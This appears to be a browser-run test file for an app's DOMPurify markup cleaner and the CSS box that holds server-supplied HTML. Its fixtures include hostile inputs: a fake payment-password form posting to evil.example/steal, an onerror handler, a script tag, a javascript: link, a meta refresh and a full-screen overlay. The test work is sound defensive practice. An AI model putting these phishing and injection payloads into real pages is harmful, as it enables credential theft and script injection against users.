// @vitest-environment node
/**
 * The markup cleaner and its box in a real engine: the test DOM cannot run the sanitiser
 * (its node walk stops at the first removal) nor lay out a page, so these cases run in the
 * Chromium the journeys drive.
 */
import { readFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { resolve } from 'node:path';
import { type Browser, chromium, type Page } from '@playwright/test';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { findChromium } from '../../scripts/find-chromium';
import { SERVER_MARKUP } from './safe-markup';

/**
 * An ES module has no `require` of its own. This one is made to resolve the path of DOMPurify's
 * browser build, which is injected into the page from disk.
 */
const require = createRequire(import.meta.url);
/**
 * The real style sheet is read as text and inlined into the page, so the layout case below
 * measures the rules the app ships rather than a copy of them.
 */
const box = readFileSync(resolve(import.meta.dirname, '../styles/server-markup.css'), 'utf8');

let browser: Browser;
let page: Page;

// One browser and one page serve all cases. DOMPurify becomes a global of that page's window, so
// it survives a case that replaces the content of the body.
beforeAll(async () => {
  const executablePath = findChromium();
  if (!executablePath) throw new Error('no Chromium for the markup cleaner (see README: browser journeys)');
  browser = await chromium.launch({ executablePath });
  page = await browser.newPage({ viewport: { width: 360, height: 740 } });
  await page.setContent(`<!doctype html><html><head><style>${box}</style></head><body></body></html>`);
  await page.addScriptTag({ path: require.resolve('dompurify/dist/purify.min.js') });
}, 30_000);

// `browser` is still undefined when the set-up threw before the launch; the optional call keeps
// the teardown from adding a second error to that one.
afterAll(async () => {
  await browser?.close();
});

/** What the cleaner leaves of a fragment, as markup. */
const clean = (markup: string) =>
  page.evaluate(
    ([dirty, config]) =>
      (window as unknown as { DOMPurify: { sanitize(d: string, c: unknown): string } }).DOMPurify.sanitize(
        dirty,
        config,
      ),
    [markup, SERVER_MARKUP] as const,
  );

describe('the server markup cleaner', () => {
  // Each row holds a name, the markup given and the exact string left. A forbidden form or control
  // loses its tags but keeps its text: the option's "1", the textarea's "t" and the button's label
  // close up to "1t确定". A style sheet goes together with its content.
  it.each([
    ['a style sheet', '<p>说明</p><style>body{display:none}</style>', '<p>说明</p>'],
    ['a style sheet inside a picture', '<svg><style>body{display:none}</style></svg>', '<svg></svg>'],
    [
      'a linked style sheet and head elements',
      '<p>a</p><link rel="stylesheet" href="//x/a.css"><meta http-equiv="refresh" content="0;url=//x">',
      '<p>a</p>',
    ],
    [
      'a form with its controls',
      '<form action="https://evil.example/steal" method="post"><p>请重新输入支付密码</p><input type="password" name="pwd"><select><option>1</option></select><textarea>t</textarea><button>确定</button></form>',
      '<p>请重新输入支付密码</p>1t确定',
    ],
    [
      'a control outside a form',
      '<input name="pwd" form="x"><button formaction="https://evil.example">去</button>',
      '去',
    ],
    [
      'scripts and handlers',
      '<img src="http://p/a.png" onerror="x()"><script>x()</script><a href="javascript:x()">看</a>',
      '<img src="http://p/a.png"><a>看</a>',
    ],
  ])('drops %s', async (_, markup, left) => {
    expect(await clean(markup)).toBe(left);
  });

  // Input and output must be the same string, so the markup is written the way the browser
  // serialises it. The `tbody` is spelled out because the HTML parser would add it otherwise and
  // the comparison would fail.
  it('keeps tables, pictures, links and inline formatting', async () => {
    const markup =
      '<table><tbody><tr><td style="color: red">尺码</td></tr></tbody></table><p><strong>纯棉</strong><em>柔软</em><br><img src="http://p/a.png" width="100"><a href="https://example.com/x">链</a></p>';
    expect(await clean(markup)).toBe(markup);
  });
});

describe('the box of server markup', () => {
  it('keeps a fixed full-screen layer inside it: the rest of the screen stays visible and touchable', async () => {
    const markup =
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新输入支付密码</div><p style="margin-top:-400px">上移</p>';
    // This function runs inside the page and sees nothing of the test module, so the markup and
    // the configuration travel as its argument.
    const outside = await page.evaluate(
      ([dirty, config]) => {
        // The heights place the probes: a 100px header, the 200px box, then a 300px footer. At x
        // 180, the middle of the 360px viewport, y 50 hits the header and y 450 the footer, with
        // or without a default body margin.
        document.body.innerHTML =
          '<header id="top" style="height:100px">商城</header><main class="server-markup" style="height:200px"></main><footer id="bottom" style="height:300px">底部</footer>';
        const purify = (window as unknown as { DOMPurify: { sanitize(d: string, c: unknown): string } })
          .DOMPurify;
        document.querySelector('main')!.innerHTML = purify.sanitize(dirty, config);
        // `elementFromPoint` answers with the topmost element that would take a touch. Had the
        // fixed layer escaped its box, its `div`, which has no id, would be found here instead of
        // the header or the footer.
        return [document.elementFromPoint(180, 50)?.id, document.elementFromPoint(180, 450)?.id];
      },
      [markup, SERVER_MARKUP] as const,
    );
    expect(outside).toEqual(['top', 'bottom']);
  });
});
